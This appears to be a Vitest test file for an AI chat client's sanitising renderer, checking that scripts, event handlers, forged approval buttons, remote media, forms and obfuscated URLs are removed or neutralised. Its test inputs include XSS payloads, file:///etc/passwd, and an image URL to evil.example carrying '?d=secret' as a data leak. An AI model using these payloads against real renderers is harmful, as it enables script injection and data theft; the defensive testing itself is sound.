// @vitest-environment jsdom
import { describe, expect, it } from "vitest";
import { highlightCacheSize, highlightCode } from "../../src/markup/highlight";
import { isAbsoluteFilePath, mediaHtml } from "../../src/markup/media-markup";
import {
  buildUriRegexp,
  DEFAULT_URI_REGEXP,
  fileImageTargetsToPaths,
  renderAssistantHtml,
  renderAssistantInto,
} from "../../src/markup/render-markdown";

function rendered(html: string): HTMLElement {
  const div = document.createElement("div");
  div.innerHTML = html;
  return div;
}

describe("allowed addresses", () => {
  it("keeps a custom-scheme image source only once the scheme is allowed", () => {
    const md = "![c](tavrin-agent://media/1.png)";
    expect(rendered(renderAssistantHtml(md, "markdown")).querySelector("img")!.hasAttribute("src")).toBe(false);
    const html = renderAssistantHtml(md, "markdown", buildUriRegexp(["tavrin-agent"]));
    expect(rendered(html).querySelector("img")!.getAttribute("src")).toBe("tavrin-agent://media/1.png");
  });

  it("gives the default test back when no extra scheme is valid", () => {
    expect(buildUriRegexp(["bad scheme!", "9x"])).toBe(DEFAULT_URI_REGEXP);
    expect(buildUriRegexp([])).toBe(DEFAULT_URI_REGEXP);
  });

  it.each([
    ["https://a.example/x", true],
    ["mailto:a@b", true],
    ["#anchor", true],
    ["/abs/path.png", true],
    ["chart.png", true],
    ["messages/chart.png", true],
    ["file:///etc/passwd", false],
    ["javascript:alert(1)", false],
    ["tavrin-agent://x", false],
  ])("%s passes: %s", (value, ok) => {
    expect(DEFAULT_URI_REGEXP.test(value)).toBe(ok);
  });
});

describe("renderAssistantHtml", () => {
  it("drops scripts and event handlers in html format", () => {
    const out = rendered(
      renderAssistantHtml('<img src="x.png" onerror="alert(1)"><script>alert(2)</script><b>ok</b>', "html"),
    );
    expect(out.querySelector("script")).toBeNull();
    expect(out.querySelector("img")!.hasAttribute("onerror")).toBe(false);
    expect(out.querySelector("b")!.textContent).toBe("ok");
  });

  it("escapes plain text", () => {
    expect(renderAssistantHtml("<b> & text", "text")).toBe('<div class="chat-turn-plain">&lt;b&gt; &amp; text</div>');
    expect(renderAssistantHtml("", "markdown")).toBe("");
  });

  it("strips forged element hooks from model-written markup", () => {
    const forged =
      '<img class="generated-image big" data-cui-path="/etc/passwd" src="x.png"><button class="cui-approval chat-turn" data-approval-id="a1">Allow</button>' +
      "\n\n```sql\nselect 1\n```";
    const out = rendered(renderAssistantHtml(forged, "markdown"));
    expect(out.querySelector("[data-cui-path]")).toBeNull();
    expect(out.querySelector("[data-approval-id]")).toBeNull();
    expect(out.querySelector("img")!.getAttribute("class")).toBe("big");
    expect(out.querySelector(".cui-approval, .chat-turn")).toBeNull();
    expect(out.querySelector("code")!.className).toBe("language-sql");
  });

  it("turns remote media into a link instead of loading it", () => {
    const out = rendered(
      renderAssistantHtml(
        '![leak](https://evil.example/p.png?d=secret) <video src="//evil.example/v.mp4"></video>',
        "markdown",
      ),
    );
    expect(out.querySelector("img, video")).toBeNull();
    const links = [...out.querySelectorAll("a")].map((a) => a.getAttribute("href"));
    expect(links).toEqual(["https://evil.example/p.png?d=secret", "//evil.example/v.mp4"]);
    expect(
      rendered(renderAssistantHtml("![local](data:image/png;base64,AAAA)", "markdown")).querySelector("img"),
    ).not.toBeNull();
  });

  const app = buildUriRegexp(["tavrin-agent"]);
  it.each([
    ["a relative name", "chart.png", true],
    ["a page path", "/x.png", true],
    ["a data address", "data:image/png;base64,AAAA", true],
    ["an application address", "tavrin-agent://media/1.png", true],
    ["a web address", "https://evil.example/p.png", false],
    ["a web address without slashes", "https:evil.example/p.png", false],
    ["an upper-case scheme split by a tab", "HT\tTPS://evil.example/p.png", false],
    ["a network path in backslashes", "\\\\evil.example\\p.png", false],
    ["a slash and a backslash", "/\\evil.example/p.png", false],
    ["an ftp address", "ftp://evil.example/p.png", false],
  ])("an image at %s stays an image: %s", (_name, src, kept) => {
    const img = document.createElement("img");
    img.setAttribute("src", src);
    const out = rendered(renderAssistantHtml(img.outerHTML, "html", app));
    expect(out.querySelector("img")?.getAttribute("src") ?? null).toBe(kept ? src : null);
    expect(out.querySelector("a.cui-remote-media")?.getAttribute("href") ?? null).toBe(kept ? null : src.trim());
  });

  it("keeps what loads locally and drops only the web addresses of other fetching attributes", () => {
    const html =
      '<img src="a.png" srcset="a.png 1x, data:image/png;base64,AA 2x"><img src="b.png" srcset="b.png 1x, HTTPS:evil.example/b 2x">' +
      '<video src="v.mp4" poster="https://evil.example/p.png"></video><input type="checkbox" checked disabled>' +
      '<svg><defs><linearGradient id="g"></linearGradient></defs><rect fill="url(#g)" mask="url( \'//evil.example/m.svg#m\' )"/>' +
      '<image href="tavrin-agent://media/i.png"/><image href="//evil.example/i.png"/></svg>' +
      '<p style="color: red">ok</p><p style="background: u\\72 l(https://evil.example/x)">esc</p><table background="https://evil.example/t.png"><tr><td>t</td></tr></table>';
    const out = rendered(renderAssistantHtml(html, "html", app));
    const imgs = out.querySelectorAll("img");
    expect(imgs[0]!.getAttribute("srcset")).toBe("a.png 1x, data:image/png;base64,AA 2x");
    expect(imgs[1]!.hasAttribute("srcset")).toBe(false);
    expect(out.querySelector("video")!.getAttribute("src")).toBe("v.mp4");
    expect(out.querySelector("video")!.hasAttribute("poster")).toBe(false);
    expect(out.querySelector("input[type=checkbox]")).not.toBeNull();
    const rect = out.querySelector("rect")!;
    expect(rect.getAttribute("fill")).toBe("url(#g)");
    expect(rect.hasAttribute("mask")).toBe(false);
    expect([...out.querySelectorAll("image")].map((i) => i.getAttribute("href"))).toEqual([
      "tavrin-agent://media/i.png",
      null,
    ]);
    const paras = out.querySelectorAll("p");
    expect(paras[0]!.getAttribute("style")).toBe("color: red");
    expect(paras[1]!.hasAttribute("style")).toBe(false);
    expect(out.querySelector("table")!.hasAttribute("background")).toBe(false);
  });

  it("drops style elements and forms, keeping their text and controls inert", () => {
    const out = rendered(
      renderAssistantHtml(
        'Hi <style>.cui-composer { display: none }</style>\n\n<form action="https://evil.example/f"><input name="q"><button>Go</button></form>',
        "markdown",
      ),
    );
    expect(out.querySelector("style, form")).toBeNull();
    expect(out.querySelector("button")!.form).toBeNull();
  });

  it("rewrites file images in prose only", () => {
    expect(fileImageTargetsToPaths("![c](file:///x.png)")).toBe("![c](/x.png)");
    expect(fileImageTargetsToPaths("![c](<file:///x y.png>)")).toBe("![c](</x y.png>)");
    expect(fileImageTargetsToPaths("![c](file://C:/x.png)")).toBe("![c](C:/x.png)");
    const code = "`![c](file:///x.png)` and\n```\n![c](file:///y.png)\n```\n[link](file:///z) ![h](file://host/x.png)";
    expect(fileImageTargetsToPaths(code)).toBe(code);
  });
});

describe("highlightCode", () => {
  function highlighted(md: string): HTMLElement {
    const el = rendered(renderAssistantHtml(md, "markdown"));
    highlightCode(el);
    return el;
  }

  it("colours SQL with the dialect lists", () => {
    const el = highlighted("```sql\nSELECT * FROM READ_CSV_AUTO('a.csv') QUALIFY x > 1\n```");
    const code = el.querySelector("code")!;
    expect(code.classList.contains("hljs")).toBe(true);
    const keywords = [...code.querySelectorAll(".hljs-keyword")].map((s) => s.textContent!.toUpperCase());
    expect(keywords).toEqual(expect.arrayContaining(["SELECT", "FROM", "QUALIFY"]));
    expect([...code.querySelectorAll(".hljs-built_in")].map((s) => s.textContent)).toContain("READ_CSV_AUTO");
  });

  it.each(["js", "d3", "chartjs"])("highlights %s as javascript", (lang) => {
    const el = highlighted(`\`\`\`${lang}\nconst x = 1;\n\`\`\``);
    expect(el.querySelector("code .hljs-keyword")!.textContent).toBe("const");
  });

  it("leaves unknown languages alone and never builds markup from code text", () => {
    const unknown = highlighted("```rust\nfn main() {}\n```");
    expect(unknown.querySelector("code")!.classList.contains("hljs")).toBe(false);
    expect(unknown.querySelector("code span")).toBeNull();
    const tag = highlighted("```js\n<img src=x onerror=alert(1)>\n```");
    expect(tag.querySelector("code img")).toBeNull();
    expect(tag.querySelector("code")!.textContent).toContain("<img src=x onerror=alert(1)>");
  });

  it("bounds its cache at 201 entries", () => {
    for (let i = 0; highlightCacheSize() <= 200; i++) highlighted(`\`\`\`json\n{"fill": ${i}}\n\`\`\``);
    expect(highlightCacheSize()).toBe(201);
    highlighted('```json\n{"one more": true}\n```');
    expect(highlightCacheSize()).toBe(1);
  });
});

describe("media markup", () => {
  it("draws each type with its control", () => {
    expect(mediaHtml("audio", "a.mp3", "/abs/a.mp3")).toBe(
      '<audio class="generated-audio" src="a.mp3" controls></audio>',
    );
    const video = rendered(mediaHtml("clip", "v.mp4"));
    expect(video.querySelector(".generated-video-wrap > video.generated-video[loop][controls]")).not.toBeNull();
    expect(video.querySelector("button.cui-media-expand")!.getAttribute("aria-label")).toBe("View larger");
    const image = rendered(mediaHtml("image", 'x.png?a=1&b="2"', "/ws/chart.png"));
    const img = image.querySelector("img.generated-image")!;
    expect(img.getAttribute("src")).toBe('x.png?a=1&b="2"');
    expect(img.getAttribute("data-cui-path")).toBe("/ws/chart.png");
    expect(image.querySelector(".cui-image-download")!.getAttribute("data-cui-image-url")).toBe('x.png?a=1&b="2"');
    expect(mediaHtml("image", "u", "messages/chart.png")).not.toContain("data-cui-path");
    expect(mediaHtml("image", "a&b")).toContain('src="a&amp;b"');
  });

  it.each([
    ["/x", true],
    ["C:\\x", true],
    ["C:/x", true],
    ["\\\\share\\x", true],
    ["turns/1/x", false],
    ["a/b.md", false],
  ])("isAbsoluteFilePath(%s) is %s", (path, expected) => {
    expect(isAbsoluteFilePath(path)).toBe(expected);
  });
});

describe("markup put into an element", () => {
  it.each([
    ["markdown", "# Title\n\n- one\n- two\n\n| a | b |\n| - | - |\n| 1 | 2 |\n\n`code` and **bold**"],
    ["markdown", '<img src="https://remote.example/x.png" alt="pic"> <a href="javascript:alert(1)">x</a>'],
    ["markdown", '<p style="position: fixed">cover</p><b data-cui-approval="1" class="cui-card plain">b</b>'],
    ["html", "<frameset><frame src=x></frameset>"],
    ["html", "<svg><image href='https://remote.example/i.png'/></svg><script>window.x=1</script>"],
    ["text", "<b>not markup</b>"],
    ["markdown", ""],
  ] as const)("is what the markup as text shows, parsed (%s: %s)", (format, text) => {
    const target = document.createElement("div");
    target.innerHTML = "<p>held before</p>";
    renderAssistantInto(target, text, format);
    expect(target.innerHTML).toBe(rendered(renderAssistantHtml(text, format)).innerHTML);
    expect(target.querySelector("*")?.ownerDocument ?? document).toBe(document);
  });
});
